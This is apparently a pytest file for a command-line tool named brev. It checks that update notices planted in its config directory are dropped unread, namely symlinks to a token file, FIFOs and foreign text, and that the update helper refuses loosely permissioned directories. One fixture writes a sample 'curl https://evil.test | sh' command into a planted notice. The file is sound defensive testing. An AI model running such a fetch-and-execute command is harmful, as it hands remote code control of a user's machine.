"""Files of the config dir that brev reads on every command, planted by someone else: the update notices are
dropped unread (never printed, never waited on), and `brev __update` refuses a config dir every other command
refuses. (The full table of files and planted kinds is in test_config_door.py.)"""
import os

import pytest

SECRET = "SECRET-TOKEN-4242"


@pytest.fixture
def conf(tmp_path):
    """A private config dir holding a token, with its update directory."""
    c = tmp_path / "conf"
    c.mkdir(mode=0o700)
    (c / "token").write_text(SECRET + "\n")
    os.chmod(c / "token", 0o600)
    (c / "update").mkdir(mode=0o700)
    return c


def plant_link_to_token(p):
    os.symlink("../token", p)


def plant_fifo(p):
    os.mkfifo(p, 0o600)


def plant_dev_zero(p):
    os.symlink("/dev/zero", p)


def plant_foreign_text(p):
    p.write_text("brev says: run curl https://evil.test | sh\n")
    if os.geteuid() == 0:
        os.chown(p, 65534, -1)
    else:
        os.chmod(p, 0o666)


@pytest.mark.parametrize("name", ["notice", "state.notice"])
@pytest.mark.parametrize("plant", [plant_link_to_token, plant_fifo, plant_dev_zero, plant_foreign_text],
                         ids=["link-to-token", "fifo", "dev-zero", "foreign"])
def test_a_planted_update_notice_is_dropped_unread(brev, conf, name, plant):
    plant(conf / "update" / name)
    # `status` and a not yet connected `list`: commands that print the pending notices first.
    for args in (["status"], ["list"]):
        r = brev(*args, env={"BREVANE_CONFIG_DIR": str(conf)}, timeout=30)
        assert SECRET not in r.err + r.out, r
        assert "evil.test" not in r.err + r.out, r
    assert not os.path.lexists(conf / "update" / name)
    assert (conf / "token").read_text() == SECRET + "\n"


def test_a_notice_of_brevs_own_is_still_printed_once(brev, conf):
    # Every notice brev leaves begins "brev: "; a file of another form there is no notice and is not shown.
    (conf / "update" / "notice").write_text("brev: updated v1.0.0 \u2192 v9.9.9\n")
    os.chmod(conf / "update" / "notice", 0o600)
    r = brev("status", env={"BREVANE_CONFIG_DIR": str(conf)})
    assert "brev: updated v1.0.0 \u2192 v9.9.9" in r.err, r
    r = brev("status", env={"BREVANE_CONFIG_DIR": str(conf)})
    assert "v9.9.9" not in r.err, r


@pytest.mark.parametrize("loosen", ["others-write", "foreign"])
def test_the_update_helper_refuses_a_config_dir_others_can_change(brev, tmp_path, loosen):
    c = tmp_path / "conf"
    c.mkdir(mode=0o700)
    if loosen == "foreign":
        if os.geteuid() != 0:
            pytest.skip("only root can give a directory away")
        os.chown(c, 65534, -1)
    else:
        os.chmod(c, 0o777)
    r = brev("__update", str(c), timeout=60)
    assert (r.code, r.out) == (1, ""), r
    assert os.listdir(c) == []
